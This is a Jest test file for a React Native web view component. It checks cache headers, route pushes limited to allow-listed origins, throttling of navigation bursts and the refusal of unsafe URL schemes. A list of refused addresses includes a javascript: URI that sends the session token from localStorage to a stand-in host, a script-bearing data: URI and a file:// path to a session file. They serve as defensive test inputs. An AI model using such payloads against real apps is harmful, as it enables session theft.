import { renderAsync, screen } from '@testing-library/react-native';

import {
  CustomWebview,
  NAVIGATION_GAP_MS,
  requestHeaders,
} from '@/components/webview/CustomWebview';
import { MINIAPP_TOKEN_ORIGINS } from '@/config/settings';

// The phone web view with a handle that records what the app sends to the page.
jest.mock('react-native-webview', () => {
  const React = jest.requireActual<typeof import('react')>('react');
  const { View } = jest.requireActual<typeof import('react-native')>('react-native');
  const posted: string[] = [];
  const WebView = React.forwardRef(function WebView(
    props: Record<string, unknown>,
    ref: React.Ref<{ postMessage(text: string): void; reload(): void }>,
  ) {
    React.useImperativeHandle(ref, () => ({
      postMessage: (text: string) => void posted.push(text),
      reload: () => undefined,
    }));
    return React.createElement(View, props);
  });
  return { __esModule: true, default: WebView, WebView, posted };
});

// A page of the token allow-list: only such pages may push routes.
const OPENED = `${MINIAPP_TOKEN_ORIGINS[0]}/vendor/miniapp/?state=1`;
const posted = () => (jest.requireMock('react-native-webview') as { posted: string[] }).posted;

async function mount() {
  const navigation = { goBack: jest.fn() };
  const openRoute = jest.fn((_request: { onGoBack?: (answer?: unknown) => void }) => true);
  const onMessage = jest.fn();
  const rendered = await renderAsync(
    <CustomWebview
      source={{ uri: OPENED, headers: { pragma: 'yes', 'X-App': '1' } }}
      navigation={navigation}
      openRoute={openRoute}
      onMessage={onMessage}
    />,
  );
  const view = screen.getByTestId('custom-webview');
  const send = (data: string, url = OPENED) => view.props.onMessage({ nativeEvent: { data, url } });
  return { navigation, openRoute, onMessage, view, send, rendered };
}

beforeEach(() => {
  posted().length = 0;
  jest.spyOn(console, 'log').mockImplementation(() => undefined);
});
afterEach(() => jest.restoreAllMocks());

describe('CustomWebview', () => {
  it('asks for the page afresh, with the caller headers winning', async () => {
    const { view } = await mount();
    expect(view.props.source).toEqual({
      uri: OPENED,
      headers: {
        'Cache-Control': 'no-cache, no-store, must-revalidate',
        Expires: '0',
        pragma: 'yes',
        'X-App': '1',
      },
    });
    expect(view.props.incognito).toBe(true);
    expect(view.props.cacheEnabled).toBe(false);
    expect(requestHeaders()).toEqual({
      'Cache-Control': 'no-cache, no-store, must-revalidate',
      Pragma: 'no-cache',
      Expires: '0',
    });
  });

  it('pushes a member route with an answer road, from the opened origin only', async () => {
    const { send, openRoute, onMessage } = await mount();
    send('{"type":"push","page":"Notify","params":{"a":1}}');
    send('{"type":"push","page":"Notify"}', 'https://evil.example/page');
    expect(openRoute).toHaveBeenCalledTimes(1);
    expect(openRoute).toHaveBeenCalledWith({
      source: 'miniAppPage',
      name: 'Notify',
      params: { a: 1 },
      onGoBack: expect.any(Function),
    });
    // The host hears every parsed message, handled or not.
    expect(onMessage).toHaveBeenCalledTimes(2);
  });

  it('refuses every push of a page whose origin is off the allow-list, even as the opened one', async () => {
    const navigation = { goBack: jest.fn() };
    const openRoute = jest.fn(() => true);
    const outside = 'https://evil.example/app/';
    await renderAsync(
      <CustomWebview source={{ uri: outside }} navigation={navigation} openRoute={openRoute} />,
    );
    const view = screen.getByTestId('custom-webview');
    view.props.onMessage({
      nativeEvent: { data: '{"type":"push","page":"Notify"}', url: outside },
    });
    expect(openRoute).not.toHaveBeenCalled();
  });

  it('takes one navigation per burst of messages and logs the ones it drops', async () => {
    jest.useFakeTimers();
    try {
      const log = jest.mocked(console.log);
      const { send, openRoute, navigation, onMessage } = await mount();
      for (let i = 0; i < 200; i++) send('{"type":"push","page":"MyService"}');
      send('{"type":"goBack"}');
      expect(openRoute).toHaveBeenCalledTimes(1);
      expect(navigation.goBack).not.toHaveBeenCalled();
      expect(onMessage).toHaveBeenCalledTimes(201);
      expect(JSON.stringify(log.mock.calls)).toContain('dropped');

      // The burst lasts while the page keeps sending; once it has been quiet, it may navigate.
      jest.advanceTimersByTime(NAVIGATION_GAP_MS - 1);
      send('{"type":"push","page":"Notify"}');
      jest.advanceTimersByTime(NAVIGATION_GAP_MS - 1);
      expect(openRoute).toHaveBeenCalledTimes(1);
      jest.advanceTimersByTime(1);
      expect(JSON.stringify(log.mock.calls)).toContain('201 navigations dropped');
      send('{"type":"push","page":"Notify"}');
      expect(openRoute).toHaveBeenCalledTimes(2);
    } finally {
      jest.useRealTimers();
    }
  });

  it('closes on goBack and ignores unreadable messages', async () => {
    const { send, navigation, openRoute, onMessage } = await mount();
    send('not json');
    send('{"type":"goBack","page":"Notify"}');
    expect(navigation.goBack).toHaveBeenCalledTimes(1);
    expect(openRoute).not.toHaveBeenCalled();
    expect(onMessage).toHaveBeenCalledTimes(1);
  });
});

describe('addresses a web view opens', () => {
  const REFUSED = [
    'javascript:fetch("https://x.test/?s="+localStorage.getItem("session"))',
    'data:text/html,<script>parent.postMessage("x","*")</script>',
    'file:///data/user/0/app/files/session.json',
  ];

  it.each(REFUSED)('%s loads no page, and the log holds only its scheme', async (uri) => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
    const navigation = { goBack: jest.fn() };
    await renderAsync(
      <CustomWebview source={{ uri }} navigation={navigation} openRoute={jest.fn()} />,
    );
    expect(screen.getByTestId('custom-webview').props.source).toBeUndefined();
    const logged = [...warn.mock.calls, ...(console.log as jest.Mock).mock.calls].flat().join(' ');
    expect(logged).toContain(`${uri.split(':')[0]}:`);
    expect(logged).not.toMatch(/session|<script|fetch|postMessage/);
  });

  it('keeps a page from taking its window to another scheme; its inner frames are its own', async () => {
    jest.spyOn(console, 'warn').mockImplementation(() => undefined);
    const { view } = await mount();
    const starts = (url: string, isTopFrame = true) =>
      view.props.onShouldStartLoadWithRequest({ url, isTopFrame });
    expect(starts('https://apps.example/next')).toBe(true);
    expect(starts('about:blank')).toBe(true);
    for (const uri of [...REFUSED, 'intent://pay#Intent;end']) expect(starts(uri)).toBe(false);
    expect(starts('data:text/html,<p>ad</p>', false)).toBe(true);
  });
});

describe('answers of a pushed route', () => {
  async function pushed() {
    const mounted = await mount();
    mounted.send('{"type":"push","page":"Notify"}');
    return { onGoBack: mounted.openRoute.mock.calls[0]![0].onGoBack!, ...mounted };
  }

  it.each<[string, unknown, string[]]>([
    ['a record', { ok: true }, ['{"ok":true}']],
    ['a text', 'done', ['"done"']],
    ['nothing', undefined, []],
    ['false', false, []],
    ['the empty text', '', []],
  ])('%s reaches the page as %j', async (_name, answer, expected) => {
    const { onGoBack } = await pushed();
    onGoBack(answer);
    await Promise.resolve();
    expect(posted()).toEqual(expected);
  });

  it('answers as often as it is called, and never once the web view is gone', async () => {
    const { onGoBack, rendered } = await pushed();
    onGoBack(1);
    onGoBack({ n: 2 });
    await Promise.resolve();
    expect(posted()).toEqual(['1', '{"n":2}']);
    await rendered.unmountAsync();
    onGoBack({ n: 3 });
    await Promise.resolve();
    expect(posted()).toEqual(['1', '{"n":2}']);
  });
});
